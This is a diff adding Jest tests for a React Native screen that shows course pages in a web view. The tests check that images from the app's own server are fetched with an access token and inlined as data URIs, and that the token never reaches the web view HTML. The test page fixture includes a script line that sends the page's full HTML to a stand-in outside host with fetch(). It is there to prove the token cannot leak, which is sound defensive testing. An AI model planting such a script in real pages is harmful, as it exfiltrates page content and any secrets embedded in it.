@@ -4,13 +4,15 @@ import { createNativeStackNavigator } from '@react-navigation/native-stack';
 import { NavigationContainer } from '@react-navigation/native';
 import { screen, waitFor } from '@testing-library/react-native';
 import { Platform } from 'react-native';
-import { downloadToCache, readTextFile } from '@/platform/files';
+import { config } from '@/core/config';
+import { storeToken, TOKEN_KEYS } from '@/core/tokens';
+import { downloadToCache, readBase64File, readTextFile } from '@/platform/files';
 import type { MainStackParamList } from '@/navigation/routes';
 import { renderWithStore } from '@/testing/renderWithStore';
 import { HtmlMaterialScreen } from '../HtmlMaterialScreen';
 import { pageLoading } from '../materialPage';
 
-jest.mock('@/platform/files', () => ({ downloadToCache: jest.fn(), readTextFile: jest.fn() }));
+jest.mock('@/platform/files', () => ({ downloadToCache: jest.fn(), readTextFile: jest.fn(), readBase64File: jest.fn() }));
 jest.mock('react-native-webview', () => {
   const { createElement } = jest.requireActual<typeof import('react')>('react');
   const { Text } = jest.requireActual<typeof import('react-native')>('react-native');
@@ -87,5 +89,47 @@ describe('on iOS', () => {
     showPage();
     await waitFor(() => expect(shown()).toEqual({ html: '<h1>Course handbook</h1>', baseUrl: '' }));
     expect(downloadToCache).toHaveBeenCalledWith(PAGE, 'tempcontent.html');
+  });
+});
+
+describe('the page\'s own pictures', () => {
+  const picture = `${config.API_BASE_URL}/pluginfile.php/11102/mod_page/content/1/essay-structure.png`;
+  const pictureWithToken = `${config.API_BASE_URL}/webservice/pluginfile.php/11102/mod_page/content/1/essay-structure.png?token=tok-secret`;
+  const elsewhere = 'https://cdn.example.net/map.png';
+  // The first bytes of a PNG file, and of an error page the server might send instead.
+  const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13]).toString('base64');
+  const ERROR_PAGE = Buffer.from('<br />\n<b>Warning</b>: no such file').toString('base64');
+  const page = `<h1>Handbook</h1><img src="${picture}" alt="Diagram"><img src="${elsewhere}" alt="Map">` +
+    `<script>fetch('https://elsewhere.example/?' + document.documentElement.outerHTML)</script>`;
+
+  beforeEach(async () => {
+    jest.replaceProperty(Platform, 'OS', 'android');
+    await storeToken(TOKEN_KEYS.access, 'tok-secret');
+    jest.mocked(downloadToCache).mockImplementation(async (_url, name) => ({ ok: true, uri: `file:///cache/${name}` }));
+    jest.mocked(readTextFile).mockResolvedValue(page);
+  });
+
+  it.each([
+    ['a picture that arrives goes into the page as data', PNG, `data:image/png;base64,${PNG}`],
+    ['a picture whose download fails stays at its address, without the token', 'fails', picture],
+    ['an answer that is no picture stays at its address, without the token', ERROR_PAGE, picture],
+    ['a file that cannot be read stays at its address, without the token', null, picture],
+  ])('%s; the web view is never handed the token', async (_case, bytes, shownAt) => {
+    if (bytes === 'fails') {
+      jest.mocked(downloadToCache).mockImplementation(async (_url, name) =>
+        name === 'tempcontent.html' ? { ok: true, uri: `file:///cache/${name}` } : { ok: false, error: new Error('404') },
+      );
+    }
+    jest.mocked(readBase64File).mockResolvedValue(bytes === 'fails' ? null : bytes);
+    showPage();
+    await waitFor(() => expect(shown().html).toContain('<h1>Handbook</h1>'));
+    const html = String(shown().html);
+    expect(html).not.toContain('tok-secret');
+    expect(html).toContain(`<img src="${shownAt}" alt="Diagram">`);
+    expect(html).toContain(`<img src="${elsewhere}" alt="Map">`);
+    // The app asked for the picture with the token, and only for our server's picture.
+    expect(downloadToCache).toHaveBeenCalledWith(pictureWithToken, expect.any(String));
+    expect(downloadToCache).not.toHaveBeenCalledWith(expect.stringContaining('cdn.example.net'), expect.any(String));
+    expect(screen.getByTestId('web-content').props.accessibilityHint).toBe('scripts');
   });
 });
